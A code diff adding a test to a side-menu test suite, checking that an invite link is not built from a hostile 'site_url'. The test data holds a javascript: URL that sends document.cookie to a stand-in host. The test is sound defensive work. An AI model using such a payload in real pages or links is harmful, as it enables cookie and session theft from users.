@@ -67,6 +67,13 @@ describe('side menu', () => {
     expect(onClose).toHaveBeenCalled();
   });
 
+  it('a "site_url" that would run script is not copied: the link is built on the service address', async () => {
+    const { platform } = open({ home: { ...HOME, site_url: 'javascript:fetch("//x.test?"+document.cookie)//' } });
+    fireEvent.press(screen.getByRole('button', { name: T.invite }));
+    await waitFor(() => expect(currentMessage()).toBe(T.inviteCopied));
+    expect(platform.clipboard.copies).toEqual(['http://shop.test/?ref=SARA7']);
+  });
+
   it('information pages open sorted with support inserted; pages and support open outside', async () => {
     const { platform } = open();
     expect(screen.queryByTestId('menu-info-pages')).toBeNull();
